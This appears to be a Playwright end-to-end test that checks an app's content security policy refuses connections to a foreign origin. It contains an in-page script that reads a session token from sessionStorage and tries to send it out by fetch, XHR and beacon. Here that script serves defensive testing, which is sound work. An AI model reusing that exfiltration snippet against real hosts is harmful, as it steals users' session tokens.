import { beforeEach, describe, it } from 'node:test';
import assert from 'node:assert/strict';
import { Page } from 'playwright-core';
import { APP_URL, phoneEachTest } from '../helpers/app';
import { signInAs } from '../helpers/sign-in';
import { waitUntil } from '../helpers/wait';

/** The same server under another origin: neither the app nor a host the app talks to. */
const FOREIGN = APP_URL.replace('localhost', '127.0.0.1');

/** A policy objection as the page reported it. */
interface Violation {
  directive: string;
  blocked: string;
}

/**
 * Sends the secure store's token, as any script of the page can read it, to `target` by fetch, by XHR
 * and by a beacon, and tells for each way whether it went. Every policy objection the page raises from
 * then on is kept for `violations`. Given as text: the page runs it as written.
 */
async function sendFromPage(page: Page, target: string): Promise<Record<string, boolean>> {
  return page.evaluate(`(async (target) => {
    if (!window.__violations) {
      window.__violations = [];
      document.addEventListener('securitypolicyviolation', (e) =>
        window.__violations.push({ directive: e.effectiveDirective, blocked: e.blockedURI }),
      );
    }
    const stolen = sessionStorage.getItem('vizoda-secure:token') ?? '';
    const address = target + '/api/person/v1/person';
    const attempt = async (send) => {
      try {
        return await send();
      } catch {
        return false;
      }
    };
    return {
      fetch: await attempt(async () => {
        await fetch(address, { method: 'POST', body: stolen, mode: 'no-cors' });
        return true;
      }),
      xhr: await attempt(
        () =>
          new Promise((resolve) => {
            const xhr = new XMLHttpRequest();
            xhr.open('POST', address);
            xhr.onload = () => resolve(true);
            xhr.onerror = () => resolve(false);
            xhr.send(stolen);
          }),
      ),
      beacon: await attempt(async () => navigator.sendBeacon(address, stolen)),
    };
  })(${JSON.stringify(target)})`);
}

/** The policy objections the page has raised since the first `sendFromPage`. */
function violations(page: Page): Promise<Violation[]> {
  return page.evaluate(() => (window as unknown as { __violations?: Violation[] }).__violations ?? []);
}

describe('the page connection policy', () => {
  let page: Page;
  let foreignAnswers: string[];

  phoneEachTest((phone) => ({ page } = phone));
  beforeEach(async () => {
    foreignAnswers = [];
    // A request that the policy refuses is announced, but never answered.
    page.on('response', (response) => {
      if (response.url().startsWith(FOREIGN)) foreignAnswers.push(response.url());
    });
    await signInAs(page, 'farmer');
  });

  it('refuses every request of the page to another host', async () => {
    const sent = await sendFromPage(page, FOREIGN);
    // One objection for each of the three ways.
    const raised = await waitUntil(async () => {
      const seen = await violations(page);
      return seen.length >= 3 ? seen : null;
    }, 'the policy objections to the fetch, the XHR and the beacon');
    assert.equal(raised.length, 3);
    for (const violation of raised) {
      assert.equal(violation.directive, 'connect-src', 'refused by the connection policy');
      assert.ok(violation.blocked.startsWith(FOREIGN), violation.blocked);
    }
    assert.equal(sent['fetch'], false);
    assert.equal(sent['xhr'], false);
    assert.deepEqual(foreignAnswers, [], 'nothing reached the other host');
  });

  it('lets the page reach its own backend', async () => {
    const sent = await sendFromPage(page, new URL(APP_URL).origin);
    assert.deepEqual(Object.values(sent), [true, true, true]);
    assert.deepEqual(await violations(page), [], 'no objection');
  });
});
